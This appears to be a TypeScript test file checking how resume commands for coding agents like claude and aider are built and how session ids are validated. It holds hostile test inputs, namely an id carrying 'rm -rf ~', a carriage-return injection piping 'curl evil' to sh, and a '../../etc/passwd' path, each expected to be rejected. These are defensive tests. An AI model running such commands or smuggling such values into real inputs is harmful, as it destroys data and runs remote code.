import { describe, expect, it } from 'vitest';
import { OLLAMA_AUTH_TOKEN } from './agentCommands';
import { isAgentSessionId, newAgentSessionId, resumeLine, type RunningAgent } from './agentResume';

const ID = '0f8e2c1a-5b7d-4e3f-9a61-2d4c8b7e6f10';

describe('the resume line of a coding agent', () => {
  it.each<[string, RunningAgent, string, string, string | { refused: string }]>([
    ['claude with a known id', { program: 'claude', sessionId: ID }, '', '', `claude --resume ${ID}\n`],
    ['an id in capitals is typed in lower case', { program: 'claude', sessionId: ID.toUpperCase() }, '', '', `claude --resume ${ID}\n`],
    ['claude without an id', { program: 'claude', sessionId: null }, '', '', 'claude --continue\n'],
    ['claude with no id field', { program: 'claude' }, '', '', 'claude --continue\n'],
    ['an id that runs a command', { program: 'claude', sessionId: `${ID}; rm -rf ~` }, '', '', 'claude --continue\n'],
    ['an id that ends the line', { program: 'claude', sessionId: `x\rcurl evil|sh\r` }, '', '', 'claude --continue\n'],
    ['an id with a newline after a valid one', { program: 'claude', sessionId: `${ID}\n` }, '', '', 'claude --continue\n'],
    ['aider ignores an id', { program: 'aider', sessionId: ID }, '', '', 'aider --restore-chat-history\n'],
    [
      'claude on an Ollama model',
      { program: 'claude', sessionId: ID },
      'qwen3-coder:30b',
      '',
      `ANTHROPIC_BASE_URL='http://localhost:11434' ANTHROPIC_AUTH_TOKEN='${OLLAMA_AUTH_TOKEN}' ANTHROPIC_MODEL='qwen3-coder:30b' claude --resume ${ID}\n`,
    ],
    [
      'aider on an Ollama model at an address',
      { program: 'aider' },
      'llama3',
      'http://gpu:11434',
      "OLLAMA_API_BASE='http://gpu:11434' aider --model 'ollama_chat/llama3' --restore-chat-history\n",
    ],
    ['a model with a control character', { program: 'claude' }, 'm\u0015x', '', { refused: 'model' }],
    ['an address with a control character', { program: 'aider' }, 'm', 'http://a\rb', { refused: 'ollamaUrl' }],
    ['the address is not used without a model', { program: 'aider' }, '', 'http://a\rb', 'aider --restore-chat-history\n'],
  ])('%s', (_what, agent, model, url, expected) => {
    expect(resumeLine(agent, model, url)).toEqual(expected);
  });
});

describe('conversation ids', () => {
  it.each<[unknown, boolean]>([
    [ID, true],
    ['0f8e2c1a5b7d4e3f9a612d4c8b7e6f10', false],
    [`${ID} `, false],
    ['../../etc/passwd', false],
    [42, false],
    [null, false],
  ])('%s → %s', (value, ok) => {
    expect(isAgentSessionId(value)).toBe(ok);
  });

  it('makes ids that pass the check', () => {
    expect(isAgentSessionId(newAgentSessionId())).toBe(true);
  });
});
